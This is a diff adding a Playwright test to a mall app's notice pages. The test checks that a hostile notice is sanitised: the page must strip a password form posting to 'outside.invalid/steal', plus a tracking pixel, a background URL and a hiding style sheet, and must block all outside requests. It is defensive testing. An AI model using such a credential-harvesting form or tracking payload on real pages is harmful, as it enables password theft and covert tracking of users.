@@ -1,4 +1,6 @@
-import { api, expect, mallUrl, screen, test, titleOf } from './mall'
+import fs from 'node:fs'
+import path from 'node:path'
+import { api, expect, mallUrl, operator, ownMall, screen, test, titleOf } from './mall'
 import { pullUp } from './paged'
 
 test.describe('notices', () => {
@@ -69,5 +71,38 @@ test.describe('notices', () => {
     await expect(detail).toBeVisible()
     await expect(detail.locator('.notice-detail__body')).toHaveCount(0)
     await expect(titleOf(detail)).toHaveText('')
+  })
+
+  test('should show a hostile notice without its form, style sheet or outside addresses', async ({ page }) => {
+    const own = await ownMall()
+    try {
+      const content = path.join(own.dataDir, 'hostile.html')
+      fs.writeFileSync(
+        content,
+        [
+          '<p class="kept">春季新品到店</p>',
+          '<form action="https://outside.invalid/steal"><input type="password" name="p" placeholder="请输入密码"><button>领取</button></form>',
+          '<style>.kept{display:none}</style>',
+          '<img src="https://outside.invalid/pixel.gif">',
+          '<p style="background:url(https://outside.invalid/bg.gif)">背景</p>',
+        ].join(''),
+      )
+      const id = /notice (\d+) published/.exec(operator(['notice-add', '春季新品', '到店通知', content], own.dataDir))![1]
+      const outside: string[] = []
+      await page.route('**://outside.invalid/**', (route) => {
+        outside.push(route.request().url())
+        return route.abort()
+      })
+      const opened = await page.goto(`${own.url}/#noticeDetail?noticeId=${id}`)
+      expect(opened!.headers()['content-security-policy']).toContain("form-action 'self'")
+      const body = screen(page, 'noticeDetail').locator('.rich-text')
+      await expect(body.getByText('春季新品到店')).toBeVisible()
+      await expect(body.getByText('背景')).toBeVisible()
+      await expect(body.locator('form, input, button, style, img')).toHaveCount(0)
+      await expect(body.locator('[style]')).toHaveCount(0)
+      expect(outside).toEqual([])
+    } finally {
+      await own.stop()
+    }
   })
 })
